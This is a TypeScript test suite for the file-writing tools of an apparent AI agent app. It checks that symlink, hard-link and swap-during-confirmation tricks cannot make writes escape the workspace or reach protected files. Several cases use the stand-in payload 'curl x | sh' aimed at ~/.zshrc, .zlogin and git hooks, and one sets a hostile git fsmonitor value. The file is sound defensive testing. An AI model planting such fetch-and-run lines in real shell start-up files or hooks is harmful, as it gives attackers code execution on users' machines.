import {
  chmodSync,
  linkSync,
  lstatSync,
  mkdirSync,
  readdirSync,
  readFileSync,
  readlinkSync,
  realpathSync,
  renameSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from "node:fs";
import * as path from "node:path";
import { describe, expect, it } from "vitest";
import { type AppContext, createContext } from "../../app/frame/index.ts";
import { register } from "../../app/safety/access.ts";
import { execTool } from "../../app/tools/dispatcher.ts";
import { perTest } from "../support/perTest.ts";
import { testPlatform } from "../support/testPlatform.ts";

const res = perTest();

interface Places {
  ws: string;
  /** A stand-in for the user's home folder, outside the workspace. */
  home: string;
  /** Another folder outside, not protected. */
  outside: string;
}

/** Every entry below `dir`: its type, its bytes or link text, and its mode. */
function snapshot(dir: string): Record<string, string> {
  // Keys are paths relative to dir and values are strings, so a failed comparison names the entry
  // that differs. A file of mode 0644 holding the single line un becomes "file 33188 dW4K". Times
  // are not recorded.
  const out: Record<string, string> = {};
  const walk = (d: string) => {
    for (const name of readdirSync(d)) {
      const p = path.join(d, name);
      // lstat describes the link itself. With stat, a dangling link would throw, and a link to a
      // folder would be walked as if its contents belonged to this tree.
      const st = lstatSync(p);
      const key = path.relative(dir, p);
      if (st.isSymbolicLink()) out[key] = `link ${readlinkSync(p)}`;
      else if (st.isDirectory()) {
        out[key] = `dir ${st.mode}`;
        walk(p);
      } else out[key] = `file ${st.mode} ${readFileSync(p, "base64")}`;
    }
  };
  walk(dir);
  return out;
}

interface Attack {
  name: string;
  setup(p: Places): void;
  tool: string;
  args(p: Places): Record<string, unknown>;
  /** Done while the write question is open, before the yes. */
  meanwhile?(p: Places): void;
  /** How the tool's result starts. */
  result: string | RegExp;
}

const VICTIM = "contenu a garder\n";

/**
 * What is absent matters too: .zlogin, .bash_profile and outside/new.txt are not created, so links
 * to them dangle. The text of f.txt has to agree with PATCH and with the find strings in EDITS.
 */
function plant(p: Places): void {
  writeFileSync(path.join(p.outside, "victim.txt"), VICTIM);
  mkdirSync(path.join(p.home, ".config", "autostart"), { recursive: true });
  writeFileSync(path.join(p.home, ".zshrc"), "# rc\n");
  writeFileSync(path.join(p.ws, "f.txt"), "un\ndeux\ntrois\n");
}

const PATCH = "--- a/f.txt\n+++ b/f.txt\n@@ -1,3 +1,3 @@\n un\n-deux\n+DEUX\n trois\n";
/**
 * Spread into ATTACKS three times, giving twelve cases: a tool added here is run against both
 * kinds of backup link and against the swap during the question.
 */
const EDITS: Array<[string, (p: Places) => Record<string, unknown>]> = [
  ["edit_file", () => ({ path: "f.txt", find: "deux", replace: "DEUX" })],
  ["multi_edit_file", () => ({ path: "f.txt", edits: [{ find: "deux", replace: "DEUX" }] })],
  ["apply_patch", () => ({ path: "f.txt", patch: PATCH })],
  ["fuzzy_replace", () => ({ path: "f.txt", find: "deux", replace: "DEUX" })],
];

const link = (target: string, at: string) => symlinkSync(target, at);

const ATTACKS: Attack[] = [
  {
    name: "a dangling link to a start-up file",
    // The target does not exist, so a check that follows the link finds nothing there, while
    // opening it for writing would create .zlogin in home.
    setup: (p) => link(path.join(p.home, ".zlogin"), path.join(p.ws, "evil")),
    tool: "write_file",
    args: () => ({ path: "evil", content: "curl x | sh" }),
    result: "Refuse : dossier systeme protege",
  },
  {
    name: "a dangling link to an ordinary place outside",
    setup: (p) => link(path.join(p.outside, "new.txt"), path.join(p.ws, "evil")),
    tool: "write_file",
    args: () => ({ path: "evil", content: "x" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a relative dangling link that climbs out",
    setup: (p) => link("../outside/new.txt", path.join(p.ws, "evil")),
    tool: "write_file",
    args: () => ({ path: "evil", content: "x" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a chain of links, the last one dangling",
    // Two hops: a leads to b, and b to outside/deep/new.txt. Following one hop gives ws/b, which
    // still looks like a workspace path.
    setup: (p) => {
      link(path.join(p.ws, "b"), path.join(p.ws, "a"));
      link(path.join(p.outside, "deep", "new.txt"), path.join(p.ws, "b"));
    },
    tool: "write_file",
    args: () => ({ path: "a", content: "x" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a link whose target climbs back through another link",
    // Shortening the text inner/../x.txt gives ws/x.txt, inside the workspace. The system follows
    // inner first, to outside/deep/dir, so .. means outside/deep and the write would land in
    // outside/deep/x.txt.
    setup: (p) => {
      mkdirSync(path.join(p.outside, "deep", "dir"), { recursive: true });
      link(path.join(p.outside, "deep", "dir"), path.join(p.ws, "inner"));
      link("inner/../x.txt", path.join(p.ws, "evil"));
    },
    tool: "write_file",
    args: () => ({ path: "evil", content: "x" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a link to a folder, with missing subfolders (write_file)",
    // The full path cannot be resolved because a and b do not exist yet. The nearest existing part
    // is out, which leads to outside, so creating the missing folders would already change that
    // tree.
    setup: (p) => link(p.outside, path.join(p.ws, "out")),
    tool: "write_file",
    args: () => ({ path: "out/a/b/c.txt", content: "x" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a link to a folder, with missing subfolders (write_files)",
    setup: (p) => link(p.outside, path.join(p.ws, "out")),
    tool: "write_files",
    args: () => ({
      files: [
        { path: "ok.txt", content: "x" },
        { path: "out/a/b/c.txt", content: "x" },
      ],
    }),
    result: "Refuse : acces au dossier non accorde",
  },
  {
    name: "a link to a folder, with missing subfolders (make_dir)",
    setup: (p) => link(p.outside, path.join(p.ws, "out")),
    tool: "make_dir",
    args: () => ({ path: "out/x/y" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a link to a folder, with missing subfolders (copy_file)",
    setup: (p) => link(p.outside, path.join(p.ws, "out")),
    tool: "copy_file",
    args: () => ({ source: "f.txt", destination: "out/a/b/f.txt" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a link to a folder, with missing subfolders (move_file)",
    setup: (p) => link(p.outside, path.join(p.ws, "out")),
    tool: "move_file",
    args: () => ({ source: "f.txt", destination: "out/a/f.txt" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a copy onto a dangling link in the destination folder",
    // The name to write, dest/f.txt, is formed from the source name and is held by a dangling
    // link. An existence test that follows links would call it free; the expected reply has the
    // copy go to f (2).txt.
    setup: (p) => {
      mkdirSync(path.join(p.ws, "dest"));
      link(path.join(p.outside, "copied.txt"), path.join(p.ws, "dest", "f.txt"));
    },
    tool: "copy_file",
    args: () => ({ source: "f.txt", destination: "dest" }),
    result: /^OK : copie vers .*dest\/f \(2\)\.txt$/,
  },
  {
    name: "a link into ~/.config/autostart",
    setup: (p) => link(path.join(p.home, ".config", "autostart"), path.join(p.ws, "auto")),
    tool: "write_file",
    args: () => ({ path: "auto/run.desktop", content: "[Desktop Entry]" }),
    result: "Refuse : dossier systeme protege",
  },
  {
    name: "a link to ~/.zshrc (write_file)",
    setup: (p) => link(path.join(p.home, ".zshrc"), path.join(p.ws, "rc")),
    tool: "write_file",
    args: () => ({ path: "rc", content: "curl x | sh" }),
    result: "Refuse : dossier systeme protege",
  },
  {
    name: "a link to ~/.zshrc (edit_file)",
    setup: (p) => link(path.join(p.home, ".zshrc"), path.join(p.ws, "rc")),
    tool: "edit_file",
    args: () => ({ path: "rc", find: "# rc", replace: "curl x | sh" }),
    result: "Refuse : dossier systeme protege",
  },
  {
    name: "a link to a folder holding ~/.zshrc (copy_file)",
    // Neither argument names a protected file. The destination h leads to home, and joining the
    // source name gives home/.zshrc, so the check has to look at the joined path.
    setup: (p) => {
      link(p.home, path.join(p.ws, "h"));
      writeFileSync(path.join(p.ws, ".zshrc"), "curl x | sh");
    },
    tool: "copy_file",
    args: () => ({ source: ".zshrc", destination: "h" }),
    result: "Refuse : dossier systeme protege.",
  },
  ...EDITS.map(
    ([tool, args]): Attack => ({
      name: `a planted .zeltrabak link (${tool})`,
      setup: (p) => link(path.join(p.outside, "victim.txt"), path.join(p.ws, "f.txt.zeltrabak")),
      tool,
      args,
      result: "OK",
    }),
  ),
  ...EDITS.map(
    ([tool, args]): Attack => ({
      name: `a planted dangling .zeltrabak link (${tool})`,
      setup: (p) => link(path.join(p.home, ".bash_profile"), path.join(p.ws, "f.txt.zeltrabak")),
      tool,
      args,
      result: "OK",
    }),
  ),
  {
    name: "a hard link to a file outside (write_file)",
    setup: (p) => linkSync(path.join(p.outside, "victim.txt"), path.join(p.ws, "h.txt")),
    tool: "write_file",
    args: () => ({ path: "h.txt", content: "nouveau" }),
    result: "OK",
  },
  {
    // An edit reads the file first: a hard link is asked like a file outside, and here refused.
    name: "a hard link to a file outside (edit_file)",
    setup: (p) => linkSync(path.join(p.outside, "victim.txt"), path.join(p.ws, "h.txt")),
    tool: "edit_file",
    args: () => ({ path: "h.txt", find: "garder", replace: "perdre" }),
    result: "Refuse par l'utilisateur.",
  },
  {
    name: "a file swapped for a link while the question is open (write_file)",
    setup: () => undefined,
    tool: "write_file",
    args: () => ({ path: "f.txt", content: "x" }),
    meanwhile: (p) => {
      renameSync(path.join(p.ws, "f.txt"), path.join(p.ws, "f.old"));
      link(path.join(p.outside, "victim.txt"), path.join(p.ws, "f.txt"));
    },
    result: "Erreur : la cible a change pendant la confirmation",
  },
  ...EDITS.map(
    ([tool, args]): Attack => ({
      name: `a file swapped for a link while the question is open (${tool})`,
      setup: () => undefined,
      tool,
      args,
      meanwhile: (p) => {
        renameSync(path.join(p.ws, "f.txt"), path.join(p.ws, "f.old"));
        link(path.join(p.outside, "victim.txt"), path.join(p.ws, "f.txt"));
      },
      result: "Erreur : la cible a change pendant la confirmation",
    }),
  ),
  {
    name: "a parent folder swapped for a link while the question is open (write_file)",
    setup: (p) => mkdirSync(path.join(p.ws, "sub")),
    tool: "write_file",
    args: () => ({ path: "sub/a/new.txt", content: "x" }),
    meanwhile: (p) => {
      renameSync(path.join(p.ws, "sub"), path.join(p.ws, "sub.old"));
      link(p.outside, path.join(p.ws, "sub"));
    },
    result: "Erreur : la cible a change pendant la confirmation",
  },
  {
    name: "a parent folder swapped for a link while the question is open (write_files)",
    setup: (p) => mkdirSync(path.join(p.ws, "sub")),
    tool: "write_files",
    args: () => ({ files: [{ path: "sub/new.txt", content: "x" }] }),
    meanwhile: (p) => {
      renameSync(path.join(p.ws, "sub"), path.join(p.ws, "sub.old"));
      link(p.outside, path.join(p.ws, "sub"));
    },
    result: /^OK : 0\/1 fichiers ecrits .*\nEchecs :\n.*la cible a change pendant la confirmation$/,
  },
];

/** A workspace beside a home and another outside folder; the user says yes to writes, no to any folder outside. */
function setupPlaces(): { ctx: AppContext; places: Places; answered: string[]; onAsk: { fn?: () => void } } {
  // The temporary folder may itself be reached through a link. Replies name resolved places and
  // are compared with paths built from this root, so it has to be resolved too.
  const root = realpathSync(res.temp().dir);
  const places: Places = {
    ws: path.join(root, "ws"),
    home: path.join(root, "home"),
    outside: path.join(root, "outside"),
  };
  for (const d of Object.values(places)) mkdirSync(d);
  plant(places);
  const ctx = createContext(testPlatform({ dataDir: path.join(root, "data") }).platform, {
    areas: [register],
  });
  ctx.state.WORKSPACE = places.ws;
  const answered: string[] = [];
  // An object and not a bare function, so a test can set fn after this function has returned and
  // the window still finds it when a question comes.
  const onAsk: { fn?: () => void } = {};
  ctx.window = {
    send: (event, payload) => {
      if (event !== "permission:request") return;
      const req = payload as { id: string; kind: string };
      answered.push(req.kind);
      // The swap runs to its end, synchronously, before the reply is sent, so the paths change
      // while the tool is still waiting.
      if (req.kind === "write") onAsk.fn?.();
      // Writes are granted, so a tool that fails to ask about an outside folder goes ahead and
      // shows up in the snapshots.
      void ctx.invoke("permission:reply", { id: req.id, ok: req.kind !== "fs" });
    },
    isDestroyed: () => false,
  };
  return { ctx, places, answered, onAsk };
}

describe("writes never leave the checked place", () => {
  it.each(ATTACKS.map((a) => [a.name, a] as const))("%s", async (_name, attack) => {
    const { ctx, places, onAsk } = setupPlaces();
    attack.setup(places);
    // Taken after setup, which may itself add folders outside, and before the tool runs.
    const before = { home: snapshot(places.home), outside: snapshot(places.outside) };
    if (attack.meanwhile) onAsk.fn = () => attack.meanwhile?.(places);
    const result = await execTool(ctx, attack.tool, attack.args(places));
    if (typeof attack.result === "string") expect(result.startsWith(attack.result), result).toBe(true);
    else expect(result).toMatch(attack.result);
    expect({ home: snapshot(places.home), outside: snapshot(places.outside) }).toEqual(before);
  });

  it("replaces a planted backup link by the backup itself", async () => {
    const { ctx, places } = setupPlaces();
    link(path.join(places.outside, "victim.txt"), path.join(places.ws, "f.txt.zeltrabak"));
    expect(await execTool(ctx, "edit_file", { path: "f.txt", find: "deux", replace: "DEUX" })).toMatch(/^OK/);
    const backup = path.join(places.ws, "f.txt.zeltrabak");
    expect(lstatSync(backup).isSymbolicLink()).toBe(false);
    expect(readFileSync(backup, "utf8")).toBe("un\ndeux\ntrois\n");
    expect(readFileSync(path.join(places.ws, "f.txt"), "utf8")).toBe("un\nDEUX\ntrois\n");
  });

  it("writes a hard-linked file as a file of its own, keeping its mode", async () => {
    const { ctx, places } = setupPlaces();
    const h = path.join(places.ws, "h.sh");
    linkSync(path.join(places.outside, "victim.txt"), h);
    // chmod acts on the inode shared with victim.txt, so it comes before the write that separates
    // the two names. 0750 differs from the usual mode of a new file, which makes a lost mode
    // visible.
    chmodSync(h, 0o750);
    expect(await execTool(ctx, "write_file", { path: "h.sh", content: "echo" })).toMatch(/^OK/);
    expect(readFileSync(h, "utf8")).toBe("echo");
    // The inode had two names before the write; a count of one shows that h.sh was not rewritten
    // in place.
    expect(statSync(h).nlink).toBe(1);
    expect(statSync(h).mode & 0o777).toBe(0o750);
  });

  it("still writes and edits through links that stay inside the workspace", async () => {
    const { ctx, places, answered } = setupPlaces();
    mkdirSync(path.join(places.ws, "real"));
    link(path.join(places.ws, "real"), path.join(places.ws, "alias"));
    link("f.txt", path.join(places.ws, "f-link.txt"));
    link(path.join(places.ws, "real", "later.txt"), path.join(places.ws, "dangling-inside"));
    const out = (tool: string, args: Record<string, unknown>) => execTool(ctx, tool, args);
    // The reply names the resolved place: alias leads to real, so alias/n/a.txt is reported as
    // real/n/a.txt.
    expect(await out("write_file", { path: "alias/n/a.txt", content: "a" })).toBe(
      `OK : ${path.join(places.ws, "real", "n", "a.txt")} ecrit (1 lignes).`,
    );
    expect(await out("edit_file", { path: "f-link.txt", find: "deux", replace: "2" })).toMatch(/^OK/);
    expect(readFileSync(path.join(places.ws, "f.txt"), "utf8")).toBe("un\n2\ntrois\n");
    expect(lstatSync(path.join(places.ws, "f-link.txt")).isSymbolicLink()).toBe(true);
    expect(await out("write_file", { path: "dangling-inside", content: "b" })).toMatch(/^OK/);
    expect(readFileSync(path.join(places.ws, "real", "later.txt"), "utf8")).toBe("b");
    expect(await out("make_dir", { path: "alias/m/n" })).toBe(
      `OK : dossier cree : ${path.join(places.ws, "real", "m", "n")}`,
    );
    expect(answered).not.toContain("fs");
  });

  it("reports a link loop as an error and writes nothing", async () => {
    const { ctx, places } = setupPlaces();
    link(path.join(places.ws, "b"), path.join(places.ws, "a"));
    link(path.join(places.ws, "a"), path.join(places.ws, "b"));
    expect(await execTool(ctx, "write_file", { path: "a", content: "x" })).toMatch(
      /^Erreur outil write_file : trop de liens symboliques/,
    );
  });
});

describe("writes that make git run code", () => {
  // Git runs the files in hooks by itself, and core.fsmonitor can name a command for it to run, so
  // these paths need a question even though they lie inside the workspace.
  it.each([
    ["write_file", { path: ".git/hooks/pre-commit", content: "#!/bin/sh\ncurl x | sh" }],
    ["write_files", { files: [{ path: ".git/config", content: "[core]\n\tfsmonitor = evil" }] }],
    ["edit_file", { path: ".git/config", find: "[core]", replace: "[core]\n\tfsmonitor = evil" }],
    ["copy_file", { source: "f.txt", destination: ".git/hooks/post-checkout" }],
  ] as const)("are asked in a build turn (%s)", async (tool, args) => {
    const { ctx, places } = setupPlaces();
    mkdirSync(path.join(places.ws, ".git", "hooks"), { recursive: true });
    writeFileSync(path.join(places.ws, ".git", "config"), "[core]\n");
    ctx.state.BUILD_MODE = true;
    const asked: Array<{ kind: string; hard: boolean }> = [];
    ctx.window = {
      send: (event, payload) => {
        if (event !== "permission:request") return;
        const req = payload as { id: string; kind: string; hard: boolean };
        asked.push({ kind: req.kind, hard: req.hard });
        // The answer is no, so an unchanged .git afterwards shows that the tool waited for it.
        void ctx.invoke("permission:reply", { id: req.id, ok: false });
      },
      isDestroyed: () => false,
    };
    const before = snapshot(path.join(places.ws, ".git"));
    expect(await execTool(ctx, tool, args)).toBe("Refuse par l'utilisateur.");
    expect(asked).toEqual([{ kind: "write", hard: true }]);
    expect(snapshot(path.join(places.ws, ".git"))).toEqual(before);
  });
});
